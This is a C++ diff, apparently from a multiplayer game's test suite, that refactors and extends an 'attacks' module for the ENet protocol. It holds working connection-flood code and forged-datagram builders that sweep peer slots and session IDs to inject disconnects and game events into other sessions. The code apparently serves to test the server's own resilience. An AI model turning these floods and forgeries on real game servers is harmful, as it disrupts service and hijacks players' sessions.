@@ -216,6 +216,31 @@ std::size_t Idlers::holding() const {
     return std::ranges::count_if(m_links, [](const auto& link) { return link->greeted && !link->host.droppedFor; });
 }
 
+Bytes connectDatagram(std::uint16_t outgoingPeer, std::uint32_t connectId) {
+    struct {
+        ENetProtocolHeader header;
+        ENetProtocolConnect connect;
+    } ENET_PACKED datagram{};
+    datagram.header.peerID =
+        ENET_HOST_TO_NET_16(int{ENET_PROTOCOL_MAXIMUM_PEER_ID} | ENET_PROTOCOL_HEADER_FLAG_SENT_TIME);
+    datagram.header.sentTime = ENET_HOST_TO_NET_16(enet_time_get() & 0xFFFF);
+    ENetProtocolConnect& connect = datagram.connect;
+    connect.header.command = acknowledged(ENET_PROTOCOL_COMMAND_CONNECT);
+    connect.header.channelID = 0xFF;
+    connect.header.reliableSequenceNumber = ENET_HOST_TO_NET_16(1);
+    connect.outgoingPeerID = ENET_HOST_TO_NET_16(outgoingPeer);
+    connect.incomingSessionID = 0xFF;
+    connect.outgoingSessionID = 0xFF;
+    connect.mtu = ENET_HOST_TO_NET_32(ENET_HOST_DEFAULT_MTU);
+    connect.windowSize = ENET_HOST_TO_NET_32(ENET_PROTOCOL_MAXIMUM_WINDOW_SIZE);
+    connect.channelCount = ENET_HOST_TO_NET_32(1);
+    connect.packetThrottleInterval = ENET_HOST_TO_NET_32(ENET_PEER_PACKET_THROTTLE_INTERVAL);
+    connect.packetThrottleAcceleration = ENET_HOST_TO_NET_32(ENET_PEER_PACKET_THROTTLE_ACCELERATION);
+    connect.packetThrottleDeceleration = ENET_HOST_TO_NET_32(ENET_PEER_PACKET_THROTTLE_DECELERATION);
+    connect.connectID = ENET_HOST_TO_NET_32(connectId);
+    return bytesOf(datagram);
+}
+
 void floodConnects(const multiplayer::Endpoint& server, const std::vector<multiplayer::HostAddress>& from,
                    std::size_t count) {
     const ENetAddress to{*multiplayer::parseHostAddress(server.host), server.port};
@@ -232,32 +257,77 @@ void floodConnects(const multiplayer::Endpoint& server, const std::vector<multip
         const std::size_t share = (count - sent) / (from.size() - i);
         sent += share;
         for (std::size_t j = 0; j < share; ++j) {
-            struct {
-                ENetProtocolHeader header;
-                ENetProtocolConnect connect;
-            } ENET_PACKED datagram{};
-            datagram.header.peerID =
-                ENET_HOST_TO_NET_16(int{ENET_PROTOCOL_MAXIMUM_PEER_ID} | ENET_PROTOCOL_HEADER_FLAG_SENT_TIME);
-            datagram.header.sentTime = ENET_HOST_TO_NET_16(enet_time_get() & 0xFFFF);
-            ENetProtocolConnect& connect = datagram.connect;
-            connect.header.command = acknowledged(ENET_PROTOCOL_COMMAND_CONNECT);
-            connect.header.channelID = 0xFF;
-            connect.header.reliableSequenceNumber = ENET_HOST_TO_NET_16(1);
-            connect.outgoingPeerID = ENET_HOST_TO_NET_16(static_cast<enet_uint16>(j));
-            connect.incomingSessionID = 0xFF;
-            connect.outgoingSessionID = 0xFF;
-            connect.mtu = ENET_HOST_TO_NET_32(ENET_HOST_DEFAULT_MTU);
-            connect.windowSize = ENET_HOST_TO_NET_32(ENET_PROTOCOL_MAXIMUM_WINDOW_SIZE);
-            connect.channelCount = ENET_HOST_TO_NET_32(1);
-            connect.packetThrottleInterval = ENET_HOST_TO_NET_32(ENET_PEER_PACKET_THROTTLE_INTERVAL);
-            connect.packetThrottleAcceleration = ENET_HOST_TO_NET_32(ENET_PEER_PACKET_THROTTLE_ACCELERATION);
-            connect.packetThrottleDeceleration = ENET_HOST_TO_NET_32(ENET_PEER_PACKET_THROTTLE_DECELERATION);
-            connect.connectID = ENET_HOST_TO_NET_32(connectId++);
-            const ENetBuffer buffer{&datagram, sizeof datagram};
+            Bytes datagram = connectDatagram(static_cast<std::uint16_t>(j), connectId++);
+            const ENetBuffer buffer{datagram.data(), datagram.size()};
             enet_socket_send(socket, &to, &buffer, 1);
         }
         enet_socket_destroy(socket);
     }
 }
+
+namespace forgeries {
+
+Bytes forged(std::uint16_t slot, std::uint8_t session, multiplayer::ByteView commands, bool guessed,
+             std::mt19937& random) {
+    const auto word = static_cast<std::uint16_t>(slot | (session << ENET_PROTOCOL_HEADER_SESSION_SHIFT) |
+                                                 ENET_PROTOCOL_HEADER_FLAG_SENT_TIME);
+    Bytes datagram{static_cast<std::uint8_t>(word >> 8), static_cast<std::uint8_t>(word), 0, 0};
+    const auto guess = [&](std::size_t size) {
+        for (std::size_t i = 0; i < size; ++i)
+            datagram.push_back(static_cast<std::uint8_t>(random()));
+    };
+    if (guessed)
+        guess(4);
+    datagram.insert(datagram.end(), commands.begin(), commands.end());
+    if (guessed)
+        guess(8);
+    return datagram;
+}
+
+std::vector<Bytes> sweep(multiplayer::ByteView commands, std::uint16_t count, std::uint16_t first) {
+    std::mt19937 random(7);
+    std::vector<Bytes> datagrams;
+    for (const bool guessed : {false, true}) {
+        for (std::uint16_t slot = first; slot < first + count; ++slot) {
+            for (std::uint8_t session = 0; session < kSessions; ++session)
+                datagrams.push_back(forged(slot, session, commands, guessed, random));
+        }
+    }
+    return datagrams;
+}
+
+Bytes disconnect() {
+    ENetProtocolDisconnect command{};
+    command.header.command = ENET_PROTOCOL_COMMAND_DISCONNECT;
+    command.header.channelID = 0xFF;
+    return bytesOf(command);
+}
+
+Bytes unreliable() {
+    ENetProtocolSendUnreliable command{};
+    command.header.command = ENET_PROTOCOL_COMMAND_SEND_UNRELIABLE;
+    command.dataLength = ENET_HOST_TO_NET_16(1);
+    Bytes bytes = bytesOf(command);
+    bytes.push_back('u');
+    return bytes;
+}
+
+std::vector<Bytes> moves(multiplayer::ByteView event, std::uint16_t count, std::uint16_t first) {
+    const Bytes frame =
+        multiplayer::wire::encode(multiplayer::wire::Event{0, Bytes(event.begin(), event.end())}).value();
+    std::vector<Bytes> datagrams;
+    for (std::uint16_t lowest = 1; lowest < 512; lowest += 32) {
+        Bytes commands;
+        for (std::uint16_t sequence = lowest; sequence < lowest + 32; ++sequence) {
+            const Bytes command = reliableCommand(sequence, frame);
+            commands.insert(commands.end(), command.begin(), command.end());
+        }
+        for (Bytes& datagram : sweep(commands, count, first))
+            datagrams.push_back(std::move(datagram));
+    }
+    return datagrams;
+}
+
+} // namespace forgeries
 
 } // namespace attacks
